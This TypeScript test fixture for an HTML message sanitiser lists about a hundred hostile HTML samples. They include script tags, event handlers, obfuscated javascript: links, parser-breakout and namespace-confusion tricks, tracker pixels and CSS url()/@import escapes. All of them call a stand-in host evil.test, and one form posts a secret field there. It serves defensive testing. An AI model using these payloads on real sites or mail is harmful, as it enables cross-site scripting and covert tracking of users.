// Hostile message HTML, grouped by what each case tries. Every case is proven in a real
// browser to load something from another host or to run a script when left as it is; the
// sanitiser must leave nothing of it that does either.
//
// Conventions: remote addresses point at EVIL_HOST (or a named tracking service); script
// payloads set `top.__kvRan`. Cases marked `click` act only once a link or button is followed.

export const PAGE_ORIGIN = 'https://app.korvane.test';
export const EVIL_HOST = 'evil.test';
export const RAN_HOST = `ran.${EVIL_HOST}`;
/** Sets a flag and calls home, so that a run shows even when the page navigates away. */
export const RUN = `void(top.__kvRan=1,fetch('//${RAN_HOST}/'))`;

export interface HostileCase {
  group: string;
  name: string;
  html: string;
  /** What it does when left as it is. */
  does: 'load' | 'run';
  click?: boolean;
  /** Text that must not survive outside the blocked-address marks (default: EVIL_HOST). */
  needle?: string;
}

type Row = [name: string, html: string, extra?: Partial<HostileCase>];

const group = (name: string, does: HostileCase['does'], rows: Row[]): HostileCase[] =>
  rows.map(([caseName, html, extra]) => ({ group: name, name: caseName, html, does, ...extra }));

const E = EVIL_HOST;

export const HOSTILE_CASES: readonly HostileCase[] = [
  ...group('script execution', 'run', [
    ['script element', `<p>x</p><script>${RUN}</script>`],
    ['image error handler', `<img src="x" onerror="${RUN}">`],
    ['handler in capitals', `<IMG SRC=x ONERROR=${RUN}>`],
    ['svg script', `<svg><script>${RUN}</script></svg>`],
    ['svg load handler', `<svg onload="${RUN}"></svg>`],
    ['svg animation handler', `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"></animate></svg>`],
    ['body load handler', `<body onload="${RUN}"><p>x</p>`],
    ['details toggle handler', `<details open ontoggle="${RUN}"><summary>x</summary>y</details>`],
    ['style load handler', `<style onload="${RUN}">p{}</style>`],
    ['video error handler', `<video src="x" onerror="${RUN}"></video>`],
    ['frame with a script in srcdoc', `<iframe srcdoc="<script>${RUN}</script>"></iframe>`],
    ['frame with a javascript: address', `<iframe src="javascript:${RUN}"></iframe>`],
    ['focus handler with autofocus', `<input autofocus onfocus="${RUN}">`],
    ['noscript breakout', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></p></noscript>`],
    ['textarea breakout', `<textarea><img title="</textarea><img src=x onerror=${RUN}>"></textarea>`],
    ['xmp breakout', `<xmp><img title="</xmp><img src=x onerror=${RUN}>"></xmp>`],
    ['style breakout', `<style><img title="</style><img src=x onerror=${RUN}>"></style>`],
    ['image inside mathml text', `<math><mtext><img src=x onerror="${RUN}"></mtext></math>`],
    ['svg namespace confusion', `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`],
    [
      'declarative shadow root',
      `<div><template shadowrootmode="open"><img src="x" onerror="${RUN}"></template></div>`,
    ],
  ]),
  ...group('event handlers and javascript: links', 'run', [
    ['javascript: link', `<a href="javascript:${RUN}">x</a>`, { click: true }],
    ['mixed-case scheme', `<a href="JaVaScRiPt:${RUN}">x</a>`, { click: true }],
    ['tab inside the scheme', `<a href="java&#x09;script:${RUN}">x</a>`, { click: true }],
    ['entity-encoded scheme', `<a href="&#106;&#97;vascript:${RUN}">x</a>`, { click: true }],
    ['leading space and line break', `<a href=" &#10;javascript:${RUN}">x</a>`, { click: true }],
    [
      'image map area',
      `<map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:${RUN}"></map><img usemap="#m" src="x">`,
      { click: true },
    ],
    ['click handler', `<a href="#" onclick="${RUN}">x</a>`, { click: true }],
    ['svg link', `<svg><a href="javascript:${RUN}"><text y="20">x</text></a></svg>`, { click: true }],
    [
      'form with a javascript: action',
      `<form action="javascript:${RUN}"><button>go</button></form>`,
      { click: true },
    ],
    [
      'button with a javascript: formaction',
      `<form id="f"></form><button form="f" formaction="javascript:${RUN}">go</button>`,
      { click: true },
    ],
  ]),
  ...group('forms', 'load', [
    [
      'form posting elsewhere',
      `<form action="https://${E}/collect" method="post"><input name="p" value="secret"><button>Envoyer</button></form>`,
      { click: true },
    ],
    ['image input', `<input type="image" src="https://${E}/input.png">`],
    ['link ping', `<a href="${PAGE_ORIGIN}/next" ping="https://${E}/ping">x</a>`, { click: true }],
  ]),
  ...group('remote loads through attributes', 'load', [
    ['image', `<img src="https://${E}/a1.png">`],
    ['image in capitals', `<img src="HTTPS://EVIL.TEST/a2.png">`],
    ['scheme-relative image', `<img src="//${E}/a3.png">`],
    ['backslashes after the scheme', String.raw`<img src="http:\\${E}\a4.png">`],
    ['one slash after another scheme', `<img src="http:/${E}/a5.png">`],
    ['no slash after another scheme', `<img src="http:${E}/a6.png">`],
    ['backslashes alone', String.raw`<img src="\\${E}\a7.png">`],
    ['slash and backslash', `<img src="/\\${E}/a8.png">`],
    ['tab inside the scheme', `<img src="ht&#9;tps://${E}/a9.png">`],
    ['line break inside the scheme', `<img src="h&#10;ttps://${E}/a10.png">`],
    ['control characters before the address', `<img src="&#1;&#31; https://${E}/a11.png">`],
    ['image element alias', `<image src="https://${E}/a12.png">`],
    ['picture source', `<picture><source srcset="https://${E}/a13.png"><img src="x.png"></picture>`],
    ['srcset', `<img srcset="https://${E}/a14.png 1x">`],
    ['srcset with a local second choice', `<img srcset="https://${E}/a15.png 1x, local.png 2x">`],
    ['comma inside a srcset address', `<img srcset="https://${E}/a,16.png 1x">`],
    ['leading commas in srcset', `<img srcset=",,https://${E}/a17.png 1x">`],
    ['backslashes in srcset', String.raw`<img srcset="\\${E}\a18.png">`],
    ['video poster', `<video poster="https://${E}/a19.png"></video>`],
    ['video source', `<video src="https://${E}/a20.mp4"></video>`],
    ['audio source', `<audio src="https://${E}/a21.mp3" preload="auto"></audio>`],
    ['source inside video', `<video><source src="https://${E}/a22.mp4"></video>`],
    ['table background', `<table background="https://${E}/a23.png"><tr><td>x</td></tr></table>`],
    ['cell background', `<table><tr><td background="//${E}/a24.png">x</td></tr></table>`],
    ['body background', `<body background="https://${E}/a25.png"><p>x</p>`],
    ['frame', `<iframe src="https://${E}/a26.html"></iframe>`],
    ['object', `<object data="https://${E}/a27.html"></object>`],
    ['embed', `<embed src="https://${E}/a28.png" type="image/png">`],
    ['style sheet link', `<link rel="stylesheet" href="https://${E}/a29.css">`],
    ['preload link', `<link rel="preload" as="image" href="https://${E}/a30.png">`],
    ['meta refresh', `<meta http-equiv="refresh" content="0;url=https://${E}/a31">`],
    ['base address', `<base href="https://${E}/"><img src="a32.png">`],
    ['svg image', `<svg><image href="https://${E}/a33.png" width="10" height="10"></image></svg>`],
    ['hidden image', `<img src="https://${E}/a34.png" style="display:none">`],
  ]),
  ...group('tracker pixels', 'load', [
    ['one-pixel image', `<img src="https://${E}/open.gif?u=1" width="1" height="1">`],
    [
      'known service',
      '<img src="https://us5.list-manage.com/track/open.php?u=1&id=2">',
      { needle: 'list-manage' },
    ],
    ['pixel sized by style', `<img src="https://${E}/t.gif" style="width:1px;height:1px">`],
    ['pixel id in the query', `<img src="//${E}/p.gif?pixel_id=3">`],
    ['pixel behind backslashes', String.raw`<img src="https:\\${E}\open.gif" width="0" height="0">`],
  ]),
  ...group('inline CSS', 'load', [
    ['url()', `<div style="background:url(https://${E}/c1.png)">x</div>`],
    ['quoted scheme-relative url()', `<div style="background-image:url('//${E}/c2.png')">x</div>`],
    ['entity quotes', `<div style="background:URL(&quot;https://${E}/c3.png&quot;)">x</div>`],
    ['backslashes in url()', String.raw`<div style="background:url(http:\\\\${E}/c4.png)">x</div>`],
    ['no slash in url()', `<div style="background:url(http:${E}/c5.png)">x</div>`],
    ['escaped url name', String.raw`<div style="background:\75rl(https://${E}/c6.png)">x</div>`],
    ['escaped scheme', String.raw`<div style="background:url(h\74tps://${E}/c7.png)">x</div>`],
    ['escaped slashes', String.raw`<div style="background:url(https:\2f\2f ${E}/c8.png)">x</div>`],
    ['image-set string', `<div style="background-image:image-set('https://${E}/c9.png' 1x)">x</div>`],
    [
      'prefixed image-set',
      `<div style="background-image:-webkit-image-set(url(https://${E}/c10.png) 1x)">x</div>`,
    ],
    [
      'escaped line break in a string',
      `<div style="background-image:image-set(&quot;https://ev\\&#10;il.test/c11.png&quot; 1x)">x</div>`,
    ],
    ['unterminated url()', `<div style="background:url(https://${E}/c12.png">x</div>`],
    ['unterminated string', `<div style="background-image:image-set('https://${E}/c13.png">x</div>`],
    ['custom property', `<div style="--u:url(https://${E}/c14.png);background:var(--u)">x</div>`],
    ['comment before url()', `<div style="background:/**/url(https://${E}/c15.png)">x</div>`],
    ['list image', `<ul><li style="list-style-image:url(https://${E}/c16.png)">x</li></ul>`],
    [
      'border image',
      `<div style="border:10px solid;border-image:url(https://${E}/c17.png) 30 round">x</div>`,
    ],
    [
      'mask image',
      `<div style="-webkit-mask-image:url(https://${E}/c18.png);mask-image:url(https://${E}/c18.png)">x</div>`,
    ],
  ]),
  ...group('style sheets', 'load', [
    ['import url()', `<style>@import url(https://${E}/s1.css);</style>`],
    ['import string', `<style>@import "https://${E}/s2.css";</style>`],
    ['import with backslashes', String.raw`<style>@import 'https:\\\\${E}/s3.css';</style>`],
    ['escaped import', String.raw`<style>@\69mport "https://${E}/s4.css";</style>`],
    ['import in capitals', `<style>@IMPORT url(//${E}/s5.css);</style>`],
    ['rule url()', `<style>.k1{background:url(https://${E}/s6.png)}</style><div class="k1">x</div>`],
    [
      'rule image-set',
      `<style>.k2{background-image:image-set("https://${E}/s7.png" 1x)}</style><div class="k2">x</div>`,
    ],
    [
      'font face',
      `<style>@font-face{font-family:kvf;src:url(https://${E}/s8.woff)}.k3{font-family:kvf}</style><p class="k3">x</p>`,
    ],
    ['generated content', `<style>.k4::before{content:url(https://${E}/s9.png)}</style><p class="k4">x</p>`],
    [
      'inside @media',
      `<style>@media all{.k5{background:url(https://${E}/s10.png)}}</style><div class="k5">x</div>`,
    ],
    [
      'inside @supports',
      `<style>@supports (display:block){.k6{background:url(https://${E}/s11.png)}}</style><div class="k6">x</div>`,
    ],
    [
      'comment hiding a brace',
      `<style>.k7{background:url(https://${E}/s12.png)/*}*/}</style><div class="k7">x</div>`,
    ],
    [
      'quotes inside comments',
      `<style>/*"*/.k8{background:url(https://${E}/s13.png)}/*"*/</style><div class="k8">x</div>`,
    ],
    [
      'escaped letter in url',
      String.raw`<style>.k9{background:u\72l(https://${E}/s14.png)}</style><div class="k9">x</div>`,
    ],
    ['unterminated sheet', `<style>.k10{background:url(https://${E}/s15.png</style><div class="k10">x</div>`],
    [
      'comment markers',
      `<style><!-- .k11{background:url(//${E}/s16.png)} --></style><div class="k11">x</div>`,
    ],
    ['no slash in url()', `<style>.k12{background:url(http:${E}/s17.png)}</style><div class="k12">x</div>`],
    [
      'backslashes in url()',
      String.raw`<style>.k13{background:url(\\\\${E}/s18.png)}</style><div class="k13">x</div>`,
    ],
    [
      'url() inside image-set',
      `<style>.k14{background-image:image-set(url(https://${E}/s19.png) 1x)}</style><div class="k14">x</div>`,
    ],
    [
      'spaced quoted url()',
      `<style>.k15{background:url( "https://${E}/s20.png" )}</style><div class="k15">x</div>`,
    ],
    [
      'inside @layer',
      `<style>@layer a{.k16{background:url(https://${E}/s21.png)}}</style><div class="k16">x</div>`,
    ],
    [
      'nested rule',
      `<style>.k17{color:red;&{background:url(https://${E}/s22.png)}}</style><div class="k17">x</div>`,
    ],
    [
      'escaped newline in a string',
      `<style>.k18{background-image:image-set("https://ev\\\nil.test/s23.png" 1x)}</style><div class="k18">x</div>`,
    ],
  ]),
];

const ACTIVE_ELEMENTS = [
  'script',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'base',
  'meta',
  'link',
  'svg',
  'math',
  'noscript',
  'portal',
];
const SCRIPT_SCHEME = /^(?:javascript|vbscript|data):/i;
// White space and control characters, which browsers skip inside addresses.
const squeeze = (text: string) =>
  [...text]
    .filter((c) => c > ' ' && c !== '\u007f')
    .join('')
    .toLowerCase();

/**
 * What is left in sanitised markup that could still run or load: judged on the parsed
 * fragment, independently of the sanitiser's own rules. Blocked-address marks are expected to
 * hold the hostile address and are not read; neither are link targets (they load nothing).
 */
export function leftovers(root: ParentNode, needle: string, decode: (css: string) => string): string[] {
  const found: string[] = [];
  const lower = needle.toLowerCase();
  for (const el of Array.from(root.querySelectorAll('*'))) {
    const tag = el.localName;
    if (ACTIVE_ELEMENTS.includes(tag)) found.push(`<${tag}> element`);
    if (
      tag === 'style' &&
      (squeeze(decode(el.textContent ?? '')).includes(lower) || /@import/i.test(decode(el.textContent ?? '')))
    ) {
      found.push(`style sheet: ${el.textContent}`);
    }
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      if (name.startsWith('on')) found.push(`${name} handler`);
      if (name.startsWith('data-blocked-') || name === 'data-kv-tracker') continue;
      if (name === 'href' && (tag === 'a' || tag === 'area')) {
        if (SCRIPT_SCHEME.test(squeeze(attr.value))) found.push(`script link ${attr.value}`);
        continue;
      }
      if (squeeze(decode(attr.value)).includes(lower)) found.push(`${tag} ${name}="${attr.value}"`);
    }
  }
  return found;
}
